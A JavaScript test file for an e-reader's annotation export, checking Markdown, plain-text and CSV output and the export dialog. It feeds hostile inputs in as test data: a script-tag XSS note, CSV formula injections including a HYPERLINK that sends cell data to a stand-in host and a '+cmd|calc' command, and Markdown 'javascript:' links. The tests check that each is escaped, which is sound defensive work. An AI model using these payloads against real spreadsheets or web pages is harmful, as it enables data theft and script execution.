// The annotation export: the three formats against one small table of highlights and bookmarks
// (notes, tags, pages, colours, labels, a note with "<", "&" and a line break), the Markdown read
// back through a Markdown renderer, and the dialog's format memory, download and copy paths.
import { test, beforeEach, afterEach, mock } from 'node:test';
import assert from 'node:assert/strict';
import { marked } from 'marked';
import { installPage, removePage, resetRecord, recordDownloads } from '../shell/support/page.js';
import { state, createInitialState } from '../../app/shell/state.js';
import { exportSet, exportText, exportFileName, exportDialogTitle, markdownText } from '../../app/reading-record/export-text.js';
import { openExport, setExportFormat, closeExport, copyExport, downloadExport, currentExportFormat } from '../../app/reading-record/export-dialog.js';

const KEY = 'fp-pride';
const TS = '2024-03-05T12:00:00.000Z';
const LABELS = { yellow: 'Key idea', teal: 'Evidence', rose: 'Question', blue: 'Words' };
const HIGHLIGHTS = [
  { bookKey: KEY, color: 'yellow', page: 3, text: 'It is a truth universally acknowledged', note: 'Irony <script>alert(1)</script> & &amp;\nsecond line', tags: ['irony', 'opening'], ts: TS },
  { bookKey: KEY, color: 'blue', page: 7, text: 'He said "no", firmly', note: '', tags: [], ts: TS },
  { bookKey: 'other-book', color: 'yellow', page: 1, text: 'Not this book', note: '', tags: [], ts: TS },
  { bookKey: '', color: 'yellow', page: 9, text: 'Line one\nline two', note: 'a, b', ts: TS },
  { bookKey: KEY, color: 'green', page: 11, text: 'Odd colour', note: '', tags: ['x'], ts: TS },
];
const BOOKMARKS = [
  { bookKey: KEY, page: 5, label: 'Chapter 2' },
  { bookKey: 'other-book', page: 2, label: 'Elsewhere' },
];
const NLP = { totalTokens: 122189, uniqueWords: 6543, ld: 0.482, ttr: 0.41, fkGrade: 8.2 };

const input = (extra = {}) => ({ title: 'Pride <and> Prejudice', ...exportSet(HIGHLIGHTS, BOOKMARKS, KEY), labels: LABELS, nlp: NLP, locale: 'en-AU', ...extra });

test('the export set: the open book’s records and those without a key, in list order; every record without a key', () => {
  const set = exportSet(HIGHLIGHTS, BOOKMARKS, KEY);
  assert.deepEqual(set.highlights.map((h) => h.page), [3, 7, 9, 11]);
  assert.deepEqual(set.bookmarks.map((b) => b.page), [5]);
  const all = exportSet(HIGHLIGHTS, BOOKMARKS, null);
  assert.equal(all.highlights.length, 5);
  assert.equal(all.bookmarks.length, 2);
});

test('Markdown: statistics, colour groups in toolbar order, quoted lines kept inside the quote, markup escaped', () => {
  const md = exportText('md', input());
  assert.equal(
    md,
    [
      '# Pride \\<and> Prejudice — Annotations',
      '',
      '## Reading statistics',
      '| Metric | Value |',
      '|---|---|',
      '| Words | 122,189 |',
      '| Unique words | 6,543 |',
      '| Lexical density | 48.2% |',
      '| Type-token ratio | 0.41 |',
      '| Grade level | 8.2 |',
      '',
      '## Highlights & Notes',
      '',
      '### Key idea',
      '',
      '> It is a truth universally acknowledged',
      '> ',
      '> *p.3 · 05/03/2024 · irony, opening*',
      '> ',
      '> 📝 Irony \\<script>alert(1)\\</script> & \\&amp;',
      '> second line',
      '',
      '> Line one',
      '> line two',
      '> ',
      '> *p.9 · 05/03/2024*',
      '> ',
      '> 📝 a, b',
      '',
      '### Words',
      '',
      '> He said "no", firmly',
      '> ',
      '> *p.7 · 05/03/2024*',
      '',
      '## Bookmarks',
      '',
      '- **p.5** — Chapter 2',
      '',
    ].join('\n'),
  );
  // Rendered as HTML the note is text: no element is made of it, and its line stays in the quote.
  const html = marked.parse(md);
  assert.doesNotMatch(html, /<script|<and>/);
  assert.match(html, /Irony &lt;script&gt;alert\(1\)&lt;\/script&gt; &amp; &amp;amp;/);
  assert.equal((html.match(/<blockquote>/g) ?? []).length, 3);
  assert.equal(markdownText('a < b && c'), 'a < b && c', 'text that is no markup stays as typed');
});

test('plain text and CSV: labels, pages, dates, tags and notes; quotes doubled; every colour in CSV', () => {
  const txt = exportText('txt', input({ title: 'War & Peace' }));
  const lines = txt.split('\n');
  assert.deepEqual(lines.slice(0, 7), [
    'War & Peace — Annotations',
    '='.repeat(26),
    '',
    'READING STATISTICS',
    '  Words: 122,189  |  Unique: 6,543',
    '  Grade level: 8.2  |  Lexical density: 48.2%',
    '',
  ]);
  assert.ok(txt.includes('— KEY IDEA —\n\n"It is a truth universally acknowledged"\n  p.3 · Key idea · 05/03/2024 · irony, opening\n  Note: Irony <script>'));
  assert.ok(txt.includes('— WORDS —\n\n"He said "no", firmly"\n  p.7 · Words · 05/03/2024\n\n'));
  assert.ok(txt.endsWith('BOOKMARKS\n\n  p.5 — Chapter 2\n'));
  assert.ok(!txt.includes('Odd colour'), 'a colour outside the four is left out');
  assert.ok(!exportText('txt', input({ nlp: null })).includes('READING STATISTICS'));

  assert.equal(
    exportText('csv', input()),
    [
      'Type,Category,Page,Text,Note,Tags,Date',
      'Highlight,"Key idea",3,"It is a truth universally acknowledged","Irony <script>alert(1)</script> & &amp;\nsecond line","irony; opening","05/03/2024"',
      'Highlight,"Words",7,"He said ""no"", firmly","","","05/03/2024"',
      'Highlight,"Key idea",9,"Line one\nline two","a, b","","05/03/2024"',
      'Highlight,"green",11,"Odd colour","","x","05/03/2024"',
      'Bookmark,"",5,"Chapter 2","","",""',
      '',
    ].join('\n'),
  );
});

test('CSV: text that a spreadsheet would run as a formula starts with an apostrophe; a page that is no number is quoted', () => {
  const hostile = [
    { id: 1, bookKey: KEY, text: '=HYPERLINK("http://x.invalid/?"&A1,"open")', color: 'yellow', page: '=1+1', note: '+cmd|calc', tags: ['@sum'], ts: '2024-03-05T10:00:00.000Z' },
    { id: 2, bookKey: KEY, text: '-2+3', color: 'teal', page: 4, note: '\tTAB', tags: [], ts: '2024-03-05T10:00:00.000Z' },
    { id: 3, bookKey: KEY, text: 'plain = not first', color: 'blue', page: '12', note: '', tags: [], ts: '2024-03-05T10:00:00.000Z' },
  ];
  const marks = [{ id: 4, bookKey: KEY, label: '@import', page: '3,"x"', fileType: 'txt', ts: '2024-03-05T10:00:00.000Z' }];
  const csv = exportText('csv', { ...input(), highlights: hostile, bookmarks: marks, labels: { ...LABELS, teal: '=label' } });
  assert.deepEqual(csv.split('\n'), [
    'Type,Category,Page,Text,Note,Tags,Date',
    'Highlight,"Key idea","\'=1+1","\'=HYPERLINK(""http://x.invalid/?""&A1,""open"")","\'+cmd|calc","\'@sum","05/03/2024"',
    'Highlight,"\'=label",4,"\'-2+3","\'\tTAB","","05/03/2024"',
    'Highlight,"Words",12,"plain = not first","","","05/03/2024"',
    'Bookmark,"","3,""x""","\'@import","","",""',
    '',
  ]);
});

test('bookmarks only: the Markdown has the title and the bookmark section; file names and dialog titles', () => {
  const md = exportText('md', { title: 'Notes', highlights: [], bookmarks: [BOOKMARKS[0]], labels: LABELS, nlp: null });
  assert.equal(md, '# Notes — Annotations\n\n## Bookmarks\n\n- **p.5** — Chapter 2\n');
  assert.equal(exportFileName({ bookTitle: 'War & Peace' }, 'md'), 'war---peace-annotations.md');
  assert.equal(exportFileName({ bookTitle: '', fileName: '' }, 'csv'), 'annotations-annotations.csv');
  const long = 'A'.repeat(36);
  assert.equal(exportDialogTitle({ bookTitle: long }), `Export — ${'A'.repeat(33)}…`);
  assert.equal(exportDialogTitle({ bookTitle: 'A'.repeat(35) }), `Export — ${'A'.repeat(35)}`);
});

// ── The dialog ──────────────────────────────────────────────────────────────────────────────────

let document;
let offered;

beforeEach(() => {
  ({ document } = installPage({ markup: true }));
  resetRecord(state, createInitialState());
  Object.assign(state, { fileName: 'war-and-peace.txt', bookTitle: 'War & Peace', contentHash: KEY, highlights: HIGHLIGHTS.slice(), bookmarks: BOOKMARKS.slice() });
  ({ offered } = recordDownloads(mock));
});

afterEach(() => {
  setExportFormat('md');
  mock.restoreAll();
  removePage();
});

const notice = () => document.getElementById('notif')?.textContent;
const area = () => document.getElementById('export-text');

test('the dialog opens on the remembered format, which survives closing; Download saves the shown text', async () => {
  openExport();
  assert.ok(document.getElementById('export-modal').classList.contains('open'));
  assert.equal(document.getElementById('export-modal-title').textContent, 'Export — War & Peace');
  assert.match(area().value, /^# War & Peace — Annotations\n/);
  setExportFormat('csv');
  closeExport();
  assert.ok(!document.getElementById('export-modal').classList.contains('open'));
  openExport();
  assert.equal(currentExportFormat(), 'csv');
  assert.ok(document.getElementById('export-fmt-csv').classList.contains('active'));
  assert.ok(!document.getElementById('export-fmt-md').classList.contains('active'));
  assert.match(area().value, /^Type,Category,Page,Text,Note,Tags,Date\n/);

  downloadExport();
  assert.equal(offered.length, 1);
  assert.equal(offered[0].fileName, 'war---peace-annotations.csv');
  assert.equal(offered[0].blob.type, 'text/csv');
  assert.equal(await offered[0].blob.text(), area().value);
  assert.equal(notice(), 'Downloaded war---peace-annotations.csv');
});

test('no annotations: a notice and no dialog', () => {
  Object.assign(state, { highlights: [HIGHLIGHTS[2]], bookmarks: [BOOKMARKS[1]] });
  openExport();
  assert.equal(notice(), 'No annotations for this book yet');
  assert.ok(!document.getElementById('export-modal').classList.contains('open'));
});

test('Copy writes the clipboard; a refused clipboard falls back to the copy command, and says when that fails too', async (t) => {
  openExport();
  const written = [];
  const clipboard = { writeText: async (text) => written.push(text) };
  const previous = Object.getOwnPropertyDescriptor(globalThis, 'navigator');
  Object.defineProperty(globalThis, 'navigator', { value: { clipboard }, configurable: true });
  t.after(() => (previous ? Object.defineProperty(globalThis, 'navigator', previous) : delete globalThis.navigator));
  await copyExport();
  assert.deepEqual(written, [area().value]);
  assert.equal(notice(), 'Copied to clipboard!');

  clipboard.writeText = async () => {
    throw new Error('NotAllowedError');
  };
  let copied = null;
  document.execCommand = (command) => {
    copied = command === 'copy' ? document.activeElement?.value ?? document.querySelector('textarea[readonly]:not(#export-text)')?.value : null;
    return true;
  };
  await copyExport();
  assert.equal(copied, area().value);
  assert.equal(notice(), 'Copied to clipboard!');
  assert.equal(document.querySelectorAll('textarea').length, 1, 'the hidden text area is removed');

  document.execCommand = () => {
    throw new Error('not supported');
  };
  await copyExport();
  assert.equal(notice(), 'Could not copy — please select and copy manually');
});

test('Markdown: a quote or note holding Markdown of its own exports as text, never as a live link, picture or formatting', () => {
  const hostile = [
    '[x](javascript:alert(1))',
    '![pixel](http://x.invalid/p.png)',
    '<javascript:alert(2)>',
    '[ref]: javascript:alert(3)',
    '*strong* and _em_ and `code` and ~~struck~~',
    '# a heading',
    '> a nested quote',
    '- a list item',
    '12. a numbered item',
    '| a | table |',
    '---',
  ].join('\n');
  const md = exportText('md', input({ title: '[T](javascript:t())', nlp: null, highlights: [{ id: 1, text: hostile, note: hostile, color: 'yellow', page: 2, ts: '2024-03-05T10:00:00Z', tags: ['[t](javascript:x)'] }], bookmarks: [{ id: 2, page: 4, label: '[b](javascript:b())' }] }));
  const html = marked.parse(md);
  assert.doesNotMatch(html, /<a |<img|<code>|<del>|<table|<ol|<hr|<blockquote>\s*<blockquote>/, html);
  assert.equal((html.match(/<li>/g) ?? []).length, 1, 'the bookmark is the only list item');
  assert.equal((html.match(/<strong>/g) ?? []).length, 1, 'its page the only strong text');
  assert.equal((html.match(/<em>/g) ?? []).length, 1, 'only the export\'s own page line is emphasised');
  assert.equal((html.match(/<h1>/g) ?? []).length, 1, 'only the export\'s own title is a heading');
  // What the user wrote is what the reader sees.
  for (const line of ['[x](javascript:alert(1))', '*strong* and _em_ and `code` and ~~struck~~', '12. a numbered item', '| a | table |']) {
    assert.ok(html.includes(line.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;')), line);
  }
  assert.ok(html.includes('<h1>[T](javascript:t()) — Annotations</h1>'));
});
